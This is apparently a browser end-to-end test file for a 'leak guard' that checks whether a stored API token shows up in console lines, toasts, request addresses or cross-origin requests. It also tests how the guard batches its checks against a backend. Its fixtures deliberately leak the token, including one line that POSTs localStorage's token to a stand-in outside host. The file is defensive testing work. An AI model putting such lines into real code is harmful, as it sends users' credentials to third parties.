/**
 * The leak guard itself: each test here plants the stored bearer token where it must never be
 * and tells the guard so. The guard's check after the test then passes only when it found the
 * token in exactly that place: should the guard stop seeing a kind of leak, its test fails.
 */
import { expect, test } from './fixtures';
import type { LeakPlace } from './leakGuard';
import { checkTokenLeaks } from './leakGuard';

const LEAKS: readonly [string, LeakPlace, string][] = [
  ['a console line', 'console', `console.log('token ' + localStorage.getItem('api_token'))`],
  [
    'a console line after half a megabyte of other lines',
    'console',
    `(() => {
      for (let i = 0; i < 50; i++) console.log(String(i) + ' ' + 'ə'.repeat(5000));
      console.log('token ' + localStorage.getItem('api_token'));
    })()`,
  ],
  [
    'a toast',
    'toast',
    `(() => {
      const toast = document.createElement('div');
      toast.setAttribute('data-testid', 'toast');
      toast.textContent = 'Signed in as ' + localStorage.getItem('api_token');
      document.body.appendChild(toast);
    })()`,
  ],
  [
    'an address',
    'address',
    `fetch('/partner/partners?token=' + localStorage.getItem('api_token')).catch(() => 0)`,
  ],
  [
    'a request to another origin',
    'other origin',
    `fetch('http://elsewhere.invalid/collect', { method: 'POST', body: localStorage.getItem('api_token') }).catch(() => 0)`,
  ],
];

test.describe('leak guard', () => {
  for (const [what, place, leak] of LEAKS) {
    test(`finds the token put in ${what}`, async ({ page, openSignedIn, leakGuard }) => {
      await openSignedIn();
      leakGuard.plant(place);
      await page.evaluate(leak);
      await expect.poll(() => leakGuard.foundIn()).toContain(place);
    });
  }
});

test.describe("the leak guard's check against the backend", () => {
  // A day's worth: long lines, two-byte letters, escapes that take six bytes a character.
  const texts = [
    ...Array.from({ length: 300 }, (_, i) => `line ${i} ` + 'ə'.repeat(2000)),
    '\u0001'.repeat(100_000) + ' token-at-the-end',
  ];

  test('checks every text, in batches under the body limit', async () => {
    const sent: string[][] = [];
    const check = await checkTokenLeaks(
      {
        tokenLeaks: async (batch) => {
          sent.push([...batch]);
          return batch.filter((text) => text.includes('token-at-the-end')).length;
        },
      },
      texts,
    );
    for (const batch of sent) {
      expect(Buffer.byteLength(JSON.stringify({ texts: batch }))).toBeLessThan(256 * 1024);
    }
    const joined = sent.flat().join('');
    expect(texts.every((text) => joined.includes(text.slice(-40)))).toBe(true);
    expect(check.leaked).toBe(1);
    expect(check.batches).toBe(sent.length);
  });

  test('fails when the backend does not answer a batch', async () => {
    let calls = 0;
    const refusing = {
      tokenLeaks: async () => {
        calls += 1;
        if (calls === 2) throw new Error('POST /dev/token-leaks: 413');
        return 0;
      },
    };
    await expect(checkTokenLeaks(refusing, texts)).rejects.toThrow(/batch 2 of \d+.*413/);
  });
});
